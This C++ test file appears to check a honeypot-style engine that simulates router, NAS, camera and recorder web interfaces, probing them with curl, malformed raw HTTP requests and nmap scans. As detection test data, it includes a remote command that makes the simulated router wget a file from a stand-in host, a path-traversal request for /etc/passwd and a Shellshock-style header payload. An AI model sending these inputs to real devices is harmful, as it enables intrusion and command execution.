// The device engine's web personas as real clients meet them: curl sessions against each
// persona (sign-in, stateful calls on later connections, refusals), malformed requests on a raw
// socket, and nmap's service scan with its title and header scripts.
#include <gtest/gtest.h>

#include <cstdlib>
#include <ostream>
#include <string>
#include <thread>
#include <vector>

#include "base/json.h"
#include "base/time.h"
#include "harness/client.h"

namespace {

using base::json::Value;
using harness::Command;
using harness::Exchange;
using harness::Harness;
using harness::TempDir;

std::string Engine(const std::string& module) { return std::string(VS_ENGINE_DIR) + "/" + module + ".wasm"; }

std::string Summary(const Value& event) { return event.value("detection", "") + " " + event.value("summary", ""); }

// The one event of the next session.
Value OnlyEvent(Harness& h) {
  const Harness::SessionLog log = h.Session();
  EXPECT_EQ(log.events.size(), 1u);
  return log.events.empty() ? Value() : log.events[0];
}

std::string Curl(const std::vector<std::string>& args) {
  std::vector<std::string> all = {"curl", "-sS", "--max-time", "20"};
  all.insert(all.end(), args.begin(), args.end());
  return Command(all);
}

std::string Ubus(const std::string& session, const std::string& object, const std::string& method, const std::string& args) {
  return R"({"jsonrpc":"2.0","id":1,"method":"call","params":[")" + session + R"(",")" + object + R"(",")" + method + R"(",)" +
         args + "]}";
}

TEST(RouterPersona, CurlSignsInAndUsesTheSessionOnLaterConnections) {
  TempDir dir;
  Harness h({"-engine", Engine("router"), "-profile", dir.Write("profile.json", R"({"persona":{"hostname":"OpenWrt"},"simulationVersion":1})")});
  const std::string url = "http://" + h.Address();

  const std::string page = Curl({"-i", url + "/"});
  EXPECT_NE(page.find("HTTP/1.1 200 OK\r\n"), std::string::npos) << page;
  EXPECT_NE(page.find("Content-Security-Policy: default-src 'none'; style-src 'unsafe-inline'; form-action 'self'; "
                      "frame-ancestors 'none'; base-uri 'none'\r\n"),
            std::string::npos);
  EXPECT_NE(page.find("<title>Network device</title>"), std::string::npos);
  EXPECT_EQ(Summary(OnlyEvent(h)), "service.probe Requested the Network device web interface");

  const std::string login = Curl({url + "/ubus", "-H", "Content-Type: application/json", "--data",
                                  Ubus(std::string(32, '0'), "session", "login", R"({"username":"root","password":"toor"})")});
  const auto reply = base::json::Parse(login);
  ASSERT_TRUE(reply) << login;
  const std::string token = (*reply)["result"][1]["ubus_rpc_session"].get<std::string>();
  const Harness::SessionLog signed_in = h.Session();
  ASSERT_EQ(signed_in.events.size(), 1u);
  EXPECT_EQ(Summary(signed_in.events[0]), "access.authentication Signed in to the simulated router");
  EXPECT_NE(signed_in.events[0]["evidence"].get<std::string>().find("\"password\":\"toor\""), std::string::npos);
  ASSERT_EQ(signed_in.simulations.size(), 1u);
  EXPECT_EQ(signed_in.simulations[0]["token"], token);

  const std::string board = Curl({url + "/ubus", "--data", Ubus(token, "system", "board", "{}")});
  EXPECT_NE(board.find(R"("description":"OpenWrt 23.05.3")"), std::string::npos) << board;
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.interaction Read router model and firmware information");
  Curl({url + "/ubus", "--data", Ubus(token, "file", "exec", R"({"command":"wget","params":["http://203.0.113.7/x"]})")});
  EXPECT_EQ(Summary(OnlyEvent(h)), "risk.execution Submitted a command through the router management API");

  const std::string get = Curl({"-i", url + "/ubus"});
  EXPECT_NE(get.find("HTTP/1.1 405 Method Not Allowed\r\n"), std::string::npos) << get;
  EXPECT_NE(get.find(R"({"message":"Use JSON-RPC POST"})"), std::string::npos);
  h.Session();
  const std::string bad = Curl({"-i", url + "/ubus", "--data", R"({"jsonrpc":"2.0","method":"call","params":[]})"});
  EXPECT_NE(bad.find("HTTP/1.1 400 Bad Request\r\n"), std::string::npos) << bad;
  EXPECT_NE(bad.find(R"({"message":"Invalid ubus call"})"), std::string::npos);
  h.Session();

  const std::string traversal = Curl({"-i", "--path-as-is", url + "/cgi-bin/../../etc/passwd"});
  EXPECT_NE(traversal.find("HTTP/1.1 404 Not Found\r\n"), std::string::npos) << traversal;
  EXPECT_EQ(Summary(OnlyEvent(h)), "risk.exploit Requested a system credential file through path traversal");
  Curl({url + "/", "-A", "() { :; }; /bin/bash -c 'id'"});
  EXPECT_EQ(OnlyEvent(h)["detection"], "risk.exploit");
}

TEST(StoragePersona, CurlKeepsItsCookieSessionAcrossConnections) {
  TempDir dir;
  Harness h({"-engine", Engine("nas"), "-profile", dir.Write("profile.json", R"({"persona":{"hostname":"DiskStation"},"simulationVersion":1})")});
  const std::string url = "http://" + h.Address() + "/webapi/";
  const std::string jar = dir.path + "/cookies";

  const std::string no_session = Curl({url + "entry.cgi?api=SYNO.FileStation.List&method=list_share"});
  EXPECT_EQ(no_session, R"({"success":false,"error":{"code":119}})");
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.authentication Attempted a NAS operation without a valid session");

  const std::string login = Curl({"-c", jar, url + "auth.cgi?api=SYNO.API.Auth&version=6&method=login&account=admin&passwd=hunter2&format=cookie"});
  EXPECT_NE(login.find(R"("success":true)"), std::string::npos) << login;
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.authentication Signed in to the simulated NAS");

  const std::string created =
      Curl({"-b", jar, url + "entry.cgi", "--data", "api=SYNO.FileStation.CreateFolder&method=create&folder_path=%2Fpublic&name=loot"});
  EXPECT_EQ(created, R"({"success":true,"data":{"folders":[{"name":"loot","path":"/public/loot","isdir":true}]}})");
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.interaction Created a simulated NAS folder");
  const std::string listed = Curl({"-b", jar, url + "entry.cgi?api=SYNO.FileStation.List&method=list&folder_path=/public"});
  EXPECT_NE(listed.find(R"({"name":"loot","path":"/public/loot","isdir":true})"), std::string::npos) << listed;
  h.Session();

  const std::string put = Curl({"-i", "-X", "PUT", url + "entry.cgi"});
  EXPECT_NE(put.find("HTTP/1.1 405 Method Not Allowed\r\n"), std::string::npos) << put;
  h.Session();
}

TEST(CameraPersona, CurlAnswersTheDigestChallengeOnASecondConnection) {
  TempDir dir;
  Harness h({"-engine", Engine("camera"), "-profile",
             dir.Write("profile.json",
                       R"({"persona":{"hostname":"IPC","authentication":"configured","username":"admin","password":"12345"},"simulationVersion":1})")});
  const std::string url = "http://" + h.Address() + "/ISAPI/System/deviceInfo";

  const std::string info = Curl({"-i", "--digest", "-u", "admin:12345", url});
  EXPECT_NE(info.find("HTTP/1.1 401 Unauthorized\r\n"), std::string::npos) << info;
  EXPECT_NE(info.find("WWW-Authenticate: Digest realm=\"IP Camera\", nonce=\""), std::string::npos);
  EXPECT_NE(info.find("HTTP/1.1 200 OK\r\n"), std::string::npos);
  EXPECT_NE(info.find("<deviceName>IPC</deviceName>"), std::string::npos);
  EXPECT_NE(info.find("<model>DS-2CD2143G2-I</model>"), std::string::npos);
  EXPECT_EQ(Summary(OnlyEvent(h)), "service.probe Requested camera information");
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.interaction Read camera identity and firmware information");

  const std::string wrong = Curl({"-i", "--digest", "-u", "admin:guess", url});
  EXPECT_EQ(wrong.find("HTTP/1.1 200"), std::string::npos) << wrong;
  h.Session();
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.authentication Attempted to sign in to the camera");

  // The camera's clock is the machine's, and its uptime grows from one connection to the next.
  const auto status = [&] {
    const std::string body = Curl({"-u", "admin:12345", "http://" + h.Address() + "/ISAPI/System/status"});
    h.Session();
    return body;
  };
  const auto element = [](const std::string& body, const std::string& name) {
    const size_t at = body.find("<" + name + ">");
    if (at == std::string::npos) return std::string();
    const size_t from = at + name.size() + 2;
    return body.substr(from, body.find('<', from) - from);
  };
  const std::string first = status();
  const auto shown = base::Time::Parse(element(first, "currentDeviceTime"));
  ASSERT_TRUE(shown) << first;
  EXPECT_LT(std::abs(base::Now().Sub(*shown).count()), int64_t{5'000'000'000}) << first;
  const int64_t up = std::stoll(element(first, "deviceUpTime"));
  std::this_thread::sleep_for(std::chrono::milliseconds(1100));
  EXPECT_GT(std::stoll(element(status(), "deviceUpTime")), up);
}

TEST(RecorderPersona, CurlSeesTheFrontPageAndRestartsTheRecorder) {
  TempDir dir;
  Harness h({"-engine", Engine("dvr"), "-profile", dir.Write("profile.json", R"({"persona":{"hostname":"NVR"},"simulationVersion":1})")});
  const std::string url = "http://" + h.Address();
  EXPECT_EQ(Curl({url + "/"}), "<!doctype html><title>Camera</title><h1>DVR</h1>");
  EXPECT_EQ(Summary(OnlyEvent(h)), "service.probe Opened the camera management interface");
  const std::string reboot = Curl({"-X", "PUT", "--digest", "-u", "admin:anything", url + "/ISAPI/System/reboot"});
  EXPECT_NE(reboot.find("<statusString>OK</statusString>"), std::string::npos) << reboot;
  h.Session();
  EXPECT_EQ(Summary(OnlyEvent(h)), "risk.disruption Requested a camera restart or factory reset");
}

TEST(OnvifPersona, CurlGetsTheDeviceInformation) {
  TempDir dir;
  Harness h({"-engine", Engine("onvif"), "-profile", dir.Write("profile.json", R"({"persona":{"hostname":"IPC","serial":"ONVIF0001"}})")});
  const std::string out = Curl({"http://" + h.Address() + "/onvif/device_service", "-H", "Content-Type: application/soap+xml",
                                "--data",
                                R"(<s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Body><GetDeviceInformation )"
                                R"(xmlns="http://www.onvif.org/ver10/device/wsdl"/></s:Body></s:Envelope>)"});
  EXPECT_NE(out.find("<tds:SerialNumber>ONVIF0001</tds:SerialNumber>"), std::string::npos) << out;
  EXPECT_EQ(Summary(OnlyEvent(h)), "network.discovery Requested camera information through ONVIF");
}

TEST(WebFront, MalformedRequestsGetTheirAnswerAndAnEvent) {
  Harness h({"-engine", Engine("router")});
  const struct {
    std::string request;
    std::string answer;  // the beginning of what comes back
    std::string summary, evidence;
  } rows[] = {
      {"POST / HTTP/1.1\r\nTransfer-Encoding: chunked\r\n\r\nzz\r\n", "", "protocol.unsupported The device sent an unsupported or oversized request",
       "Invalid chunk size"},
      {"GET / HTTP/1.1\r\nX-Long: " + std::string(9000, 'a'), "HTTP/1.1 431 Request Header Fields Too Large\r\n",
       "protocol.unsupported The web request exceeded a supported limit", "Request Header Fields Too Large"},
      {"POST / HTTP/1.1\r\nContent-Length: 40000\r\n\r\n", "HTTP/1.1 413 Content Too Large\r\n",
       "protocol.unsupported The web request exceeded a supported limit", "Content Too Large"},
      {"GET / HTTP/1.1\r\nHost: a\r\nHost: b\r\n\r\n", "", "protocol.unsupported The device sent an unsupported or oversized request",
       "Ambiguous HTTP framing"},
      {"GET /\xff\xfe HTTP/1.1\r\nUser-Agent: \xc3\x28\r\n\r\n", "HTTP/1.1 404 Not Found\r\n",
       "service.probe Requested a web path that returned 404 Not Found", ""},
  };
  for (const auto& row : rows) {
    const std::string got = Exchange(h.Port(), row.request);
    EXPECT_TRUE(got.starts_with(row.answer)) << got.substr(0, 80);
    if (row.answer.empty()) EXPECT_EQ(got, "");
    const Value e = OnlyEvent(h);
    EXPECT_EQ(Summary(e), row.summary) << row.request.substr(0, 60);
    if (!row.evidence.empty()) {
      EXPECT_EQ(e["evidence"], row.evidence);
    } else {
      EXPECT_NE(e["evidence"].get<std::string>().find("GET /\xef\xbf\xbd\xef\xbf\xbd\nuser-agent: \xef\xbf\xbd("), std::string::npos)
          << e["evidence"];
    }
  }
  // A body cut short is never answered; the session ends with the client's input.
  EXPECT_EQ(Exchange(h.Port(), "POST / HTTP/1.1\r\nContent-Length: 100\r\n\r\nonly ten.."), "");
  const Harness::SessionLog cut = h.Session();
  EXPECT_TRUE(cut.events.empty());
  EXPECT_EQ(cut.exit, "exit status 1");

  // curl waits for "100 Continue" when asked to, and sends the body after it.
  const std::string form(5000, 'f');
  const std::string answered = Curl({"-i", "-H", "Expect: 100-continue", "--data", "a=" + form, "http://" + h.Address() + "/login"});
  EXPECT_NE(answered.find("HTTP/1.1 100 Continue\r\n\r\nHTTP/1.1 200 OK\r\n"), std::string::npos) << answered.substr(0, 200);
  EXPECT_EQ(Summary(OnlyEvent(h)), "access.authentication Attempted to sign in to the simulated device");
}

// nmap's service scan with the title and header scripts, each persona on its catalog port (its
// own loopback address, so that the scans may run at once). --version-light keeps each scan to
// the probes that matter for a web server.
struct Scan {
  const char* module;
  const char* listen;
  const char* profile;
  std::vector<std::string> expect;
};

void PrintTo(const Scan& s, std::ostream* os) { *os << s.module << " on " << s.listen; }

class NmapScan : public ::testing::TestWithParam<Scan> {};

TEST_P(NmapScan, ReportsThePersonasPageAndHeaders) {
  const Scan& s = GetParam();
  TempDir dir;
  Harness h({"-engine", Engine(s.module), "-profile", dir.Write("profile.json", s.profile), "-listen", s.listen});
  const std::string address = std::string(s.listen);
  const std::string host = address.substr(0, address.rfind(':')), port = address.substr(address.rfind(':') + 1);
  const std::string out =
      Command({"nmap", "-sV", "--version-light", "--script", "http-title,http-headers", "-p", port, host}, 240);
  for (const std::string& line : s.expect) EXPECT_NE(out.find(line), std::string::npos) << line << "\n" << out;
}

INSTANTIATE_TEST_SUITE_P(
    Personas, NmapScan,
    ::testing::Values(
        Scan{"router", "127.0.0.11:80", R"({"persona":{"hostname":"OpenWrt"},"simulationVersion":1})",
             {"80/tcp open  http", "|_http-title: Network device", "X-Content-Type-Options: nosniff"}},
        Scan{"camera", "127.0.0.12:8080", R"({"persona":{"hostname":"IPC"},"simulationVersion":1})",
             {"8080/tcp open  http", "|_http-title: Network device", "Content-Type: text/html; charset=utf-8"}},
        Scan{"onvif", "127.0.0.13:8080", R"({"persona":{"hostname":"IPC"}})",
             {"8080/tcp open  http", "|_http-title: Network device"}},
        Scan{"dvr", "127.0.0.14:80", R"({"persona":{"hostname":"NVR"},"simulationVersion":1})",
             {"80/tcp open  http", "|_http-title: Camera", "Content-Type: text/html"}},
        Scan{"nas", "127.0.0.15:5000", R"({"persona":{"hostname":"DiskStation"},"simulationVersion":1})",
             {"5000/tcp open  http    nginx", "|_http-title: DiskStation", "Server: nginx"}}),
    [](const ::testing::TestParamInfo<Scan>& info) { return std::string(info.param.module); });

}  // namespace
